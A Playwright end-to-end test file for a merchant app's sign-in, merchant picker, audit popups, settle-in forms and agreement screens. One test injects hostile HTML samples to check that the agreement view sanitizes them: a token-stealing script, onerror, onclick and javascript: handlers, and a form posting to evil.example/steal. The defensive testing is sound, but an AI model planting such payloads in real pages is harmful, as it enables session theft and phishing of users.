/**
 * Sign-in with the merchant choice, the audit popups, settle-in as an
 * individual and the service agreement, as a person walks them.
 */
import type { Page } from '@playwright/test'
import { enterNumberAndCode, expect, expectTop, pickOnWheel, stored, test, tickAndSignIn, waitForApp, type Demo } from './support/fixtures.ts'
import { chooseIndustry, fillCompanyContact } from './support/settleIn.ts'

/**
 * Each number stands for one state of an account on the demo back end, and the tests rely on that
 * state: the number alone decides which path the sign-in takes.
 */
const FULL = '13800000001'
const TWO_MERCHANTS = '13800000003'
const NO_MERCHANT = '13800000004'
const UNDER_REVIEW = '13800000005'
const REJECTED = '13800000006'

/**
 * These ids are what the login request carries as merchant_id.
 */
const SHENZHEN = 101
const GUANGZHOU = 102

const LOGIN = '/newPage3/login/login'
const HOME = '/pages/index/index'
const SETTLE_IN = '/newPage3/login/registration'
const SERVICE_AGREEMENT = '/newPage3/login/serve'

const active = (page: Page) => page.locator('.screen--active')
const toast = (page: Page, text: string) => page.locator('.van-toast', { hasText: text })

/** A cold start without a session: the home screen hands over to the login screen. */
async function openLogin(page: Page): Promise<void> {
  // The relative address is resolved against the configured base address, so a path in that base
  // is kept.
  await page.goto('./')
  await waitForApp(page)
  await expectTop(page, LOGIN)
}

/**
 * Returns every login request recorded so far, in order. The tests compare the whole list, so one
 * login too many fails them just as a wrong body does.
 */
async function loginBodies(demo: Demo): Promise<unknown[]> {
  return (await demo.requests('/merchant/passportApp/login')).map((r) => r.body)
}

test('one merchant: the tick is asked for, then the number signs straight in and the home tab opens', async ({ app, demo }) => {
  const { page } = app
  await openLogin(page)
  await enterNumberAndCode(page, demo, FULL)

  await active(page).getByRole('button', { name: '登录' }).click()
  await expect(toast(page, '请点击同意用户协议合隐私政策')).toBeVisible()
  // The tick is checked before anything is sent: not even the merchant lookup, which comes ahead
  // of the login, has gone out.
  expect(await demo.requests('/merchant/passportApp/selectMerchant')).toHaveLength(0)

  await tickAndSignIn(page)
  await expectTop(page, HOME)
  expect(await stored(page, 'tokenInfo')).toEqual(expect.any(String))
  expect(await stored(page, 'merchant_list')).toEqual([{ merchant_id: SHENZHEN, merchant_name: '深圳栈桥回收科技有限公司' }])
  // With a single merchant its id is filled in without a picker. The code differs from run to run,
  // so only its type is checked.
  expect(await loginBodies(demo)).toEqual([{ mobile: FULL, code: expect.any(String), merchant_id: SHENZHEN }])
  // The flag is written some time after the home screen opens, so it is polled, not read once.
  await expect.poll(() => stored(page, 'isGetUserInfo')).toBe('isYes')
})

test('the number and the code go out as typed: the fields only cap their length, the back end judges them', async ({ app, demo }) => {
  const { page } = app
  await openLogin(page)
  const login = active(page)
  const mobileField = login.getByPlaceholder('请输入手机号')
  const codeField = login.getByPlaceholder('请输入验证码')
  // The input mode only suggests a numeric keyboard. It does not stop other characters, which is
  // why the dashes below get through.
  await expect(mobileField).toHaveAttribute('inputmode', 'numeric')
  await expect(codeField).toHaveAttribute('inputmode', 'numeric')

  await mobileField.fill('138-0000-0001')
  // The cap is 11 characters and dashes count: the 13 typed here lose their last two, 01.
  await expect(mobileField).toHaveValue('138-0000-00')
  await login.getByText('发送验证码').click()
  // A refused send still runs the countdown; the back end's message is all the user sees of it.
  await expect(login.getByText('60后重新发送')).toBeVisible()
  await expect(toast(page, '请输入正确的手机号')).toBeVisible()
  // The request carries the dashes too, so the text is neither tidied nor refused on the phone.
  expect((await demo.requests('/merchant/passportApp/getCode')).map((r) => r.body)).toEqual([{ mobile: '138-0000-00', channel: 'login' }])

  await mobileField.fill(FULL)
  await codeField.fill('12-3456')
  // The code is capped at 6 characters: the 7 typed lose the final 6.
  await expect(codeField).toHaveValue('12-345')
  await tickAndSignIn(page)
  await expect(toast(page, '验证码错误或已过期')).toBeVisible()
  // The merchant is looked up by number before the code is judged, so the refused login already
  // carries a merchant id.
  expect(await loginBodies(demo)).toEqual([{ mobile: FULL, code: '12-345', merchant_id: SHENZHEN }])
  await expectTop(page, LOGIN)
  expect(await stored(page, 'tokenInfo')).toBeNull()
})

test('several merchants: the picker offers them and the chosen one signs in', async ({ app, demo }) => {
  const { page } = app
  await openLogin(page)
  await enterNumberAndCode(page, demo, TWO_MERCHANTS)
  await tickAndSignIn(page)

  const sheet = active(page).locator('.van-popup', { hasText: '选择商户' })
  await expect(sheet).toBeVisible()
  // A list given to toHaveText checks the number of items and their order as well as the texts.
  await expect(sheet.locator('.van-picker-column__item')).toHaveText(['深圳栈桥回收科技有限公司', '广州易收数码有限公司'])
  // Opening the picker sends no login. That waits for a merchant to be confirmed.
  expect(await loginBodies(demo)).toHaveLength(0)
  await page.screenshot({ path: '/tmp/sign-in-picker.png' })

  // Cancelling sends nothing; the next tap on "登录" asks again.
  await sheet.getByText('取消').click()
  await expect(sheet).toBeHidden()
  expect(await loginBodies(demo)).toHaveLength(0)

  // Number, code and tick are still in place after cancelling, so a plain tap is enough. Ticking
  // again here could take the tick off.
  await active(page).getByRole('button', { name: '登录' }).click()
  await expect(sheet).toBeVisible()
  await pickOnWheel(sheet, '广州易收数码有限公司')
  await sheet.getByText('确定').click()

  await expectTop(page, HOME)
  // The list holds one login only, which also shows that the cancelled round sent none. The id is
  // that of the second merchant, not the one the wheel starts on.
  expect(await loginBodies(demo)).toEqual([{ mobile: TWO_MERCHANTS, code: expect.any(String), merchant_id: GUANGZHOU }])
})

test.describe('a merchant that is not approved keeps the user on the login screen', () => {
  for (const [mobile, heading, line] of [
    [UNDER_REVIEW, '入驻审核中', '以正常使用APP功能,感谢您的认可！'],
    [REJECTED, '审核未通过', '请联系400-000-0000,感谢您的认可'],
  ] as const) {
    // The heading doubles as the test title. Titles must differ within a describe block, so a new
    // row needs a heading of its own.
    test(heading, async ({ app, demo }) => {
      const { page } = app
      await openLogin(page)
      await enterNumberAndCode(page, demo, mobile)
      await tickAndSignIn(page)

      const popup = active(page).locator('.audit')
      await expect(popup).toContainText(heading)
      await expect(popup).toContainText(line)
      await page.screenshot({ path: `/tmp/sign-in-${mobile}.png` })
      // A tap outside does not close it.
      await page.mouse.click(10, 10)
      await expect(popup).toBeVisible()

      await popup.getByRole('button', { name: '退出' }).click()
      await expect(popup).toBeHidden()
      await expectTop(page, LOGIN)
      // Leaving the popup keeps the typed number in its field, but no token may be left in
      // storage.
      await expect(active(page).getByPlaceholder('请输入手机号')).toHaveValue(mobile)
      expect(await stored(page, 'tokenInfo')).toBeNull()
    })
  }
})

/** Signs in a number without a merchant (past its settle-in guide) and opens settle-in from the home screen. */
async function openSettleIn(page: Page, demo: Demo): Promise<void> {
  // Init scripts run before the page's own scripts on each load, so this has to be registered
  // before openLogin navigates. The condition leaves a value already stored by the app alone on
  // later loads.
  await page.addInitScript(() => {
    if (!localStorage.getItem('enter789')) localStorage.setItem('enter789', '1')
  })
  await openLogin(page)
  await enterNumberAndCode(page, demo, NO_MERCHANT)
  await tickAndSignIn(page)
  await expectTop(page, HOME)
  // A number without a merchant still signs in, with merchant_id 0, and reaches the home screen,
  // where settle-in is offered.
  expect(await loginBodies(demo)).toEqual([{ mobile: NO_MERCHANT, code: expect.any(String), merchant_id: 0 }])
  await active(page).locator('.guide-settle-in').click()
  await expectTop(page, SETTLE_IN)
}

test('settle in as an individual: the checks in their order, the application, and "退出" ends the session', async ({ app, demo }) => {
  const { page } = app
  await openSettleIn(page, demo)
  // This locator follows whichever screen is active when it is used. It means the settle-in form
  // only as long as that form is on top.
  const screen = active(page)
  await screen.getByRole('tab', { name: '个人' }).click()
  // The individual form drops the merchant name and the licence, so neither can hold up the
  // application below.
  await expect(screen.getByPlaceholder('请输入商户名称')).toHaveCount(0)
  await expect(screen.getByText('营业执照')).toHaveCount(0)

  await screen.getByRole('button', { name: '下一步' }).click()
  await expect(toast(page, '请选择行业类型')).toBeVisible()

  await chooseIndustry(page, active(page), '数码3C')
  await expect(screen.getByText('数码3C')).toBeVisible()
  await screen.getByRole('button', { name: '下一步' }).click()
  // The agreement is asked for while contact, phone and staff count are still empty, so none of
  // these is checked ahead of it.
  await expect(toast(page, '请勾选协议')).toBeVisible()
  expect(await demo.requests('/merchant/merchant.settled/create')).toHaveLength(0)

  await screen.getByPlaceholder('请输入联系人').fill('陈小明')
  await screen.getByPlaceholder('请输入联系方式').fill('13912345678')
  await screen.getByText('请选择员工人数').click()
  // The sheet is found by its title, which tells it apart from the form's other sheets.
  const staffSheet = page.locator('.form-input__sheet', { hasText: '员工人数' })
  await pickOnWheel(staffSheet, '20-50人')
  await staffSheet.getByText('确定').click()
  await expect(screen.getByText('20-50人')).toBeVisible()
  await screen.getByText('已阅读并同意').click()
  await page.screenshot({ path: '/tmp/settle-in-individual.png' })

  await screen.getByRole('button', { name: '下一步' }).click()
  const popup = screen.locator('.audit')
  await expect(popup).toContainText('入驻审核中')
  const created = await demo.requests('/merchant/merchant.settled/create')
  // The choices go out as numbers: 个人 as merchant_type 1, 数码3C as industry 2 in a list, and 20-50人
  // as scale 2.
  expect(created.map((r) => r.body)).toEqual([{ merchant_type: 1, industry: [2], mobile: '13912345678', name: '陈小明', scale: 2 }])
  const applicantToken = await stored(page, 'tokenInfo')
  expect(applicantToken).toEqual(expect.any(String))
  // The application was sent with the token from the sign-in, and the stored one differs
  // afterwards: a successful application replaces the session's token.
  expect(created[0].token).not.toBe(applicantToken)

  await popup.getByRole('button', { name: '退出' }).click()
  await expectTop(page, LOGIN)
  expect(await stored(page, 'tokenInfo')).toBeNull()
  expect(await stored(page, 'isGetUserInfo')).toBeNull()
  // The guide flags stay after this sign-out.
  expect(await stored(page, 'enter789')).toBe(1)

  // Signing in again now meets the review.
  await enterNumberAndCode(page, demo, NO_MERCHANT)
  // The same number went to the home screen before. The back end now holds its application, so the
  // same steps end at the audit popup.
  await tickAndSignIn(page)
  await expect(active(page).locator('.audit')).toContainText('入驻审核中')
})

test('settle in as a merchant: the licence goes up through the bucket and its address goes with the application', async ({ app, demo }) => {
  const { page } = app
  await openSettleIn(page, demo)
  const screen = active(page)
  await screen.getByPlaceholder('请输入商户名称').fill('深圳回收小店')
  await fillCompanyContact(page, screen)

  // Name and contact details are filled in by now, so the missing licence is the check that
  // answers.
  await screen.getByRole('button', { name: '下一步' }).click()
  await expect(toast(page, '请上传营业执照')).toBeVisible()
  expect(await demo.requests('/merchant/merchant.settled/create')).toHaveLength(0)

  // One blue pixel as the licence.
  const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64')
  // The wait has to begin before the tap and must not be awaited here. Awaiting it first would
  // block the tap, and starting it later could miss the event.
  const chooser = page.waitForEvent('filechooser')
  await screen.getByRole('button', { name: '添加图片' }).click()
  await (await chooser).setFiles({ name: 'licence.png', mimeType: 'image/png', buffer: png })
  await expect(screen.locator('.iz-uploader__img')).toHaveCount(1)
  // One licence is the limit, so the button for adding goes away once it is there.
  await expect(screen.getByRole('button', { name: '添加图片' })).toHaveCount(0)
  // The application carries the address of the uploaded picture, so the upload must have reached
  // the bucket before the form is sent.
  await expect.poll(async () => (await demo.requests('bucket')).length).toBe(1)

  await screen.getByRole('button', { name: '下一步' }).click()
  await expect(screen.locator('.audit')).toContainText('入驻审核中')
  const [created] = await demo.requests('/merchant/merchant.settled/create')
  // The expected address prefix is read from the settings the app itself is served, so it follows
  // the demo server's origin.
  const settings = (await (await fetch(`${demo.origin}/app/settings.json`)).json()) as { uploadImageUrl: string }
  expect(created.body).toMatchObject({ merchant_type: 2, merchant_name: '深圳回收小店', name: '陈小明', mobile: '13912345678', industry: [2] })
  const [licence] = (created.body as { path_url: string[] }).path_url
  // The file name is built from eight digits, a dash and hexadecimal characters, for example
  // 20240131-3fa9.png. The chosen name, licence.png, is not kept.
  expect(licence).toMatch(new RegExp(`^${settings.uploadImageUrl}/images/\\d{8}-[0-9a-f]+\\.png$`))
  // Within this test the name stored means this response and hides the imported storage helper.
  const stored = await fetch(licence)
  expect(Buffer.from(await stored.arrayBuffer()).equals(png)).toBe(true)
})

test('the service agreement shows the back end\'s HTML cleaned, and "已读" returns to the form as it was', async ({ app, demo }) => {
  const { page } = app
  // Nearly every piece that could run code writes to the same window variable, so one check at the
  // end covers them all. The image points at an address that does not load, which would fire its
  // error handler. The form, style and fixed box are checked through the page instead.
  const hostile = [
    '<h3 style="text-align:center">栈桥易管家服务协议</h3>',
    '<p>一、入驻条款。</p>',
    '<script>window.__stolen = localStorage.getItem("tokenInfo")</script>',
    '<img src="x" onerror="window.__stolen = \'img\'">',
    '<p onclick="window.__stolen = \'click\'">二、点这里。</p>',
    '<a id="js-link" href="javascript:window.__stolen=\'link\'">三、链接</a>',
    '<form action="https://evil.example/steal"><input name="code" placeholder="再次输入验证码"><button>提交</button></form>',
    '<style>.settle-in, .service-agreement__read { display: none !important }</style>',
    '<div style="position:fixed;inset:0;background:red" id="cover">覆盖</div>',
  ].join('')
  // Registered before the agreement is opened, so the screen gets this answer in place of the back
  // end's. The text has to sit under data.details.content with code 200, where the screen looks
  // for it.
  await page.route('**/merchant/config/agreement', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, msg: '', data: { details: { content: hostile } } }) }),
  )

  await openSettleIn(page, demo)
  await chooseIndustry(page, active(page), '手机回收')
  await active(page).getByText('《栈桥易管家服务协议》').click()
  await expectTop(page, SERVICE_AGREEMENT)

  const text = active(page).locator('.service-agreement__text')
  // Waiting for the text comes first: on a box that is still empty, the zero counts below would
  // pass without proving anything.
  await expect(text).toContainText('一、入驻条款。')
  await expect(text.locator('h3')).toHaveText('栈桥易管家服务协议')
  await expect(text.locator('script, form, input, button, style')).toHaveCount(0)
  // Each attribute becomes one string such as href=value, so a single pattern finds both names
  // that start with "on" and javascript: inside any value.
  const attributes = await text.evaluate((el) => [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].map((a) => `${a.name}=${a.value}`)))
  expect(attributes.filter((a) => /^on|javascript:/i.test(a))).toEqual([])
  // A dispatched event reaches the element even where a real tap would be blocked, so a handler
  // left behind would certainly run before the variable is read.
  await text.getByText('二、点这里。').dispatchEvent('click')
  await text.locator('#js-link').dispatchEvent('click')
  expect(await page.evaluate(() => (window as { __stolen?: unknown }).__stolen)).toBeUndefined()

  // A fixed box of the agreement stays inside the text and cannot cover the button.
  const read = active(page).getByRole('button', { name: '已读' })
  await expect(read).toBeVisible()
  const cover = await text.locator('#cover').boundingBox()
  const box = await text.boundingBox()
  // A box is null when its element is not visible. The expression then gives null, not true, and
  // the check fails. The extra pixel allows for rounding.
  expect(cover && box && cover.y >= box.y && cover.y + cover.height <= box.y + box.height + 1).toBe(true)
  await page.screenshot({ path: '/tmp/service-agreement.png' })
  await read.click()

  await expectTop(page, SETTLE_IN)
  // The industry chosen before the agreement was opened is still there, so the form was kept, not
  // built anew.
  await expect(active(page).getByText('手机回收')).toBeVisible()
})

test('the privacy policy and the user agreement open in a sandboxed frame of the agreement host', async ({ app, demo }) => {
  const { page } = app
  await openLogin(page)
  for (const [link, path, heading] of [
    ['《隐私政策》', '/newPage3/login/agreement', '栈桥易管家隐私政策'],
    ['《用户协议》', '/newPage3/login/agreement2', '栈桥易管家用户协议'],
  ] as const) {
    await active(page).getByText(link).click()
    await expectTop(page, path)
    const frame = active(page).locator('iframe')
    // An empty sandbox attribute applies every restriction, including no scripts and no forms. Any
    // token added to it would lift one of them.
    await expect(frame).toHaveAttribute('sandbox', '')
    // Only agreement2 ends in 2 and loads user.html. The privacy policy is the index page of the
    // same folder.
    expect(await frame.getAttribute('src')).toBe(path.endsWith('2') ? `${demo.origin}/agreements/user.html` : `${demo.origin}/agreements/`)
    await expect(page.frameLocator('.screen--active iframe').locator('h1')).toHaveText(heading)
    // The next round starts from a link on the login screen, so each round has to end back there.
    await page.goBack()
    await expectTop(page, LOGIN)
  }
})
